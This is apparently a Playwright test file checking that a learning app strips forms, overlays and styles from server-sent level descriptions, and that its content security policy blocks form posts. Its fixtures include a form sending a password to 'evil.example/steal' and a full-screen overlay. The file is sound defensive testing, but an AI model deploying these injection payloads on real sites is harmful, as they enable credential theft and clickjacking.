// HTML from the server drawn in the app: a level description that carries a form posting to
// another host, a full-screen fixed box, a style sheet and pictures keeps its formatting and its
// web picture, loses the rest, and leaves the page's Buy button working; the page itself posts
// no form anywhere.
import type { Page } from '@playwright/test';
import { many } from './course_road';
import { expect, screenshot, test } from './fixtures';
import { returningUser } from './returning_user';

const LEVEL = '/?route=course_level_detail_page&id=2';

function hostileDescription(origin: string): string {
  return [
    '<p><b>Level one</b> for new learners.</p>',
    `<img src="${origin}/assets/fixtures/cover/phonics.svg" alt="Level picture" width="120">`,
    '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" alt="inline">',
    '<form action="https://evil.example/steal" method="post">',
    '<input type="password" name="p" value="secret"><button type="submit">Send</button></form>',
    '<div style="position:fixed;inset:0;z-index:2147483647;background:rgba(255,255,255,0.5)">',
    'Covered</div>',
    '<style>.level-detail__bar{display:none !important}</style>',
  ].join('');
}

async function start(page: Page) {
  await returningUser(page);
}

test('a level description keeps its text and web picture and loses forms, boxes and styles', async ({
  page,
  control,
  baseURL,
}) => {
  await start(page);
  await control.setNextAnswers(
    '/ai/level-info',
    many({ id: 2, name: 'Level 1', description: hostileDescription(baseURL ?? '') }),
  );
  await page.goto(LEVEL);
  const intro = page.locator('.level-detail__html');
  await expect(intro.locator('b')).toHaveText('Level one');
  await expect(intro).toContainText('Covered');
  await expect(intro.locator('form, input, button, style, [style]')).toHaveCount(0);
  const pictures = intro.locator('img');
  await expect(pictures).toHaveCount(1);
  await expect(pictures).toHaveAttribute('referrerpolicy', 'no-referrer');
  await expect(pictures).toHaveAttribute('src', /\/assets\/fixtures\/cover\/phonics\.svg$/);
  await pictures.scrollIntoViewIfNeeded();
  await expect
    .poll(() => pictures.evaluate((img: HTMLImageElement) => img.naturalWidth))
    .toBeGreaterThan(0);
  await expect(page.locator('.level-detail__bar')).toBeVisible();
  await screenshot(page, 'server_html_level_detail.png');
  await page.getByTestId('level-buy').click();
  await expect(page.getByTestId('course-detail-popup')).toBeVisible();
});

test('the app posts no form anywhere', async ({ page }) => {
  await start(page);
  await page.goto(LEVEL);
  await expect(page.getByTestId('level-detail')).toBeVisible();
  const address = page.url();
  const refused = await page.evaluate(
    () =>
      new Promise<string>((resolve) => {
        document.addEventListener(
          'securitypolicyviolation',
          (event) => resolve(event.effectiveDirective),
          { once: true },
        );
        const form = document.createElement('form');
        form.action = 'https://evil.example/steal';
        form.method = 'post';
        document.body.append(form);
        form.submit();
      }),
  );
  expect(refused).toBe('form-action');
  expect(page.url()).toBe(address);
});
